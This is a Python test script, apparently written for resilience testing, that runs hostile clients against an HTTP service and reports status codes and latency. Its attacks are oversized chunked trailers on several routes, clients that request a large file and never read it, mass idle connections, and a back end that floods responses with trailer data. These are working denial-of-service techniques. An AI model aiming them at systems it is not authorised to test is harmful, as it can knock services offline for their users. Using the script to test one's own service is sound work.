#!/usr/bin/env python3
"""Hostile clients against a running service; prints figures, decides nothing.

  attacks.py trailer   <host> <port> [tls]   oversized trailers on every route
  attacks.py noread    <host> <port> <n>     n clients that ask for a file and never read
  attacks.py idle      <host> <port> <n>     n connections that never send, held open
  attacks.py probe     <host> <port> [tls]   one normal request: status and seconds
  attacks.py ajax      <host> <port>         one doc_request call: status and body
  attacks.py backend   <port>                a back-end answering every post with a
                                             trailer field of 65535 bytes (runs until ended)

Each attack reports what the service answered and how long a normal client
then waited for its answer.
"""
import socket
import ssl
import sys
import time


def connect(host, port, tls):
    s = socket.create_connection((host, port), timeout=10)
    if tls:
        ctx = ssl.create_default_context()
        ctx.check_hostname = False
        ctx.verify_mode = ssl.CERT_NONE
        s = ctx.wrap_socket(s, server_hostname=host)
    return s


def exchange(host, port, tls, data):
    s = connect(host, port, tls)
    try:
        s.sendall(data)
    except OSError:
        pass
    out = b""
    try:
        while True:
            got = s.recv(65536)
            if not got:
                break
            out += got
    except OSError:
        pass
    s.close()
    return out


def probe(host, port, tls=False):
    start = time.monotonic()
    try:
        reply = exchange(host, port, tls,
                         b"GET /rs/ HTTP/1.1\r\nHost: localhost\r\nConnection: close\r\n\r\n")
        status = reply.split(b"\r\n", 1)[0].decode(errors="replace")
    except OSError as e:
        status = "failed: %s" % e
    return status, time.monotonic() - start


def trailer(host, port, tls):
    cases = [
        ("/aj/doc_request", "localhost"),
        ("/rs/index.html", "localhost"),
        ("/up", "localhost"),
        ("/dn/x", "localhost"),
        ("/rp/x", "localhost"),
        ("/aj/doc_request", "evil.example"),  # refused for its Host, body read away
    ]
    for size in (65535, 70000, 1 << 20):
        for path, host_header in cases:
            head = ("POST %s HTTP/1.1\r\nHost: %s\r\nContent-Type: application/json\r\n"
                    "Connection: close\r\nTransfer-Encoding: chunked\r\n\r\n" % (path, host_header))
            data = head.encode() + b"2\r\n{}\r\n0\r\nX-Pad: " + b"a" * size + b"\r\n\r\n"
            reply = exchange(host, port, tls, data)
            status = reply.split(b"\r\n", 1)[0].decode(errors="replace")
            print("trailer %7d B  %-16s Host %-12s -> %s" % (size, path, host_header, status))
    print("normal client: %s in %.3f s" % probe(host, port, tls))


def noread(host, port, n):
    held = []
    for _ in range(n):
        s = socket.create_connection((host, port))
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
        s.sendall(b"GET /rs/big.bin HTTP/1.1\r\nHost: localhost\r\n\r\n")
        held.append(s)
    print("%d clients asked for a large file and read nothing" % n)
    print("normal client: %s in %.3f s" % probe(host, port))
    sys.stdout.flush()
    # Held until this process is ended by the caller.
    time.sleep(10 ** 6)


def idle(host, port, n):
    held = []
    failed = 0
    for _ in range(n):
        try:
            held.append(socket.create_connection((host, port), timeout=5))
        except OSError:
            failed += 1
    print("%d idle connections opened (%d failed)" % (len(held), failed))
    sys.stdout.flush()
    time.sleep(10 ** 6)


def backend(port):
    import socketserver

    class Answer(socketserver.StreamRequestHandler):
        def handle(self):
            head = b""
            while b"\r\n\r\n" not in head:
                got = self.request.recv(65536)
                if not got:
                    return
                head += got
            self.request.sendall(b"HTTP/1.1 200 OK\r\nContent-Type: application/json\r\n"
                                 b"Transfer-Encoding: chunked\r\n\r\n2\r\n{}\r\n0\r\nX-Pad: " +
                                 b"a" * 65535 + b"\r\n\r\n")

    socketserver.ThreadingTCPServer.allow_reuse_address = True
    with socketserver.ThreadingTCPServer(("127.0.0.1", port), Answer) as server:
        server.serve_forever()


def ajax(host, port):
    body = b'{"o":{"page_id":"attack0001","i":{"doc_id":"echo"}}}'
    reply = exchange(host, port, False,
                     b"POST /aj/doc_request HTTP/1.1\r\nHost: localhost\r\nConnection: close\r\n"
                     b"Content-Type: application/json\r\nContent-Length: %d\r\n\r\n" % len(body) +
                     body)
    head, _, rest = reply.partition(b"\r\n\r\n")
    print("ajax call: %s, body %s" % (head.split(b"\r\n", 1)[0].decode(), rest.decode().strip()))


def main():
    if sys.argv[1] == "backend":
        backend(int(sys.argv[2]))
        return
    what, host, port = sys.argv[1], sys.argv[2], int(sys.argv[3])
    if what == "trailer":
        trailer(host, port, len(sys.argv) > 4 and sys.argv[4] == "tls")
    elif what == "noread":
        noread(host, port, int(sys.argv[4]))
    elif what == "idle":
        idle(host, port, int(sys.argv[4]))
    elif what == "ajax":
        ajax(host, port)
    elif what == "probe":
        print("normal client: %s in %.3f s" % probe(host, port, len(sys.argv) > 4))
    else:
        sys.exit(__doc__)


if __name__ == "__main__":
    main()
